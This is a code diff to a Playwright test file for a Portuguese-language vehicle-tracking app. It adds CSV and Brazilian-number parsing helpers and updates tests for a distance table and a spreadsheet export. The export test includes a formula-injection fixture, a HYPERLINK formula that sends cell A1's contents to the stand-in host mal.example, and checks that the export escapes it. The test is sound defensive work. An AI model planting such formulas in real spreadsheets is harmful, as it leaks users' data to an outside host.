@@ -84,6 +84,32 @@ async function chooseShortcut(page: Page, key: string, name?: string) {
   if (name) await shot(page, name);
 }
 
+/** A number as a spreadsheet in Brazilian Portuguese reads it: "74857,6" is 74857.6; else NaN. */
+function brazilianNumber(cell: string): number {
+  if (!/^-?\d+(,\d+)?$/.test(cell)) return NaN;
+  return Number(cell.replace(',', '.'));
+}
+
+/** The fields of one line of a ";" spreadsheet, quotes read as a spreadsheet reads them. */
+function csvFields(line: string): string[] {
+  const fields: string[] = [];
+  let field = '';
+  let quoted = false;
+  for (let i = 0; i < line.length; i++) {
+    const char = line[i];
+    if (quoted && char === '"' && line[i + 1] === '"') {
+      field += '"';
+      i += 1;
+    } else if (char === '"') quoted = !quoted;
+    else if (char === ';' && !quoted) {
+      fields.push(field);
+      field = '';
+    } else field += char;
+  }
+  fields.push(field);
+  return fields;
+}
+
 const text = async (page: Page, testID: string) =>
   (await visible(page, testID).textContent()) ?? '';
 const markerAt = async (page: Page) =>
@@ -207,8 +233,13 @@ test('the trip map day summary and the distance per day', async () => {
   await visible(page, 'stops-history.chart').click();
   const table = page.getByRole('table', { name: 'Distância por dia' });
   await table.waitFor();
-  expect(await table.getByRole('rowheader').allTextContents()).toEqual(['02/03']);
-  expect(await table.getByRole('cell').allTextContents()).toEqual(['25,7 km']);
+  // The reply's day, and the day of the period asked (today), which has no records.
+  const today = await page.evaluate(() => {
+    const now = new Date();
+    return `${String(now.getDate()).padStart(2, '0')}/${String(now.getMonth() + 1).padStart(2, '0')}`;
+  });
+  expect(await table.getByRole('rowheader').allTextContents()).toEqual(['02/03', today]);
+  expect(await table.getByRole('cell').allTextContents()).toEqual(['25,7 km', '0,0 km']);
   // The bars are plain boxes: the plot takes its full height once drawn.
   await until(
     async () => ((await visible(page, 'distance-chart.plot').boundingBox())?.height ?? 0) > 100,
@@ -345,9 +376,11 @@ test('the spreadsheet downloads in UTF-8 with the table rows and a formula kept 
   await visible(page, 'screen-header.options').click();
   await page.getByTestId('side-sheet.Ver em pdf').click();
   await visible(page, 'pdf.csv').waitFor();
+  // Pressed from the keyboard, the button keeps the focus while it works and after.
+  await visible(page, 'pdf.csv').focus();
   const [download] = await Promise.all([
     page.waitForEvent('download'),
-    visible(page, 'pdf.csv').click(),
+    page.keyboard.press('Enter'),
   ]);
   expect(download.suggestedFilename()).toMatch(
     new RegExp(`^${MOVING_PLATE} - Relatório de posições entre .+\\.csv$`),
@@ -359,10 +392,31 @@ test('the spreadsheet downloads in UTF-8 with the table rows and a formula kept 
     'Nº;Equipamento;Data GPS;Localização;Velocidade;Odômetro;Horímetro;Latitude;Longitude',
   );
   expect(lines).toHaveLength(MORNING.length + 2);
-  expect(lines[1]).toBe('1;SN-77;2026-03-02 08:00:00;Garagem;0;1000;10;-16.68;-49.25');
+  expect(lines[1]).toBe('1;SN-77;2026-03-02 08:00:00;Garagem;0;1000;10;-16,68;-49,25');
   expect(lines[4]).toBe(
-    `4;SN-77;2026-03-02 08:12:00;"'=HYPERLINK(""http://mal.example/?d=""&A1;""clique"")";40;1000;10;-16.66;-49.25`,
+    `4;SN-77;2026-03-02 08:12:00;"'=HYPERLINK(""http://mal.example/?d=""&A1;""clique"")";40;1000;10;-16,66;-49,25`,
+  );
+  // Read back as a spreadsheet in Brazilian Portuguese reads it: every number column is a number
+  // again, equal to the reply's.
+  expect([brazilianNumber('74857,6'), brazilianNumber('74857.6')]).toEqual([74857.6, NaN]);
+  expect(csvFields(lines[4])[3]).toBe(`'=HYPERLINK("http://mal.example/?d="&A1;"clique")`);
+  const numbers = lines.slice(1, -1).map((line) => {
+    const cells = csvFields(line);
+    return [0, 4, 5, 6, 7, 8].map((column) => brazilianNumber(cells[column]));
+  });
+  expect(numbers).toEqual(
+    MORNING.map((entry, index) => [
+      index + 1,
+      entry.velocidade,
+      entry.odometro,
+      entry.horimetro,
+      entry.latitude,
+      entry.longitude,
+    ]),
   );
   expect(await text(page, 'pdf.csv.outcome')).toBe('Planilha baixada.');
+  expect(await page.evaluate(() => document.activeElement?.getAttribute('data-testid'))).toBe(
+    'pdf.csv',
+  );
   await shot(page, 'pdf-csv');
 });
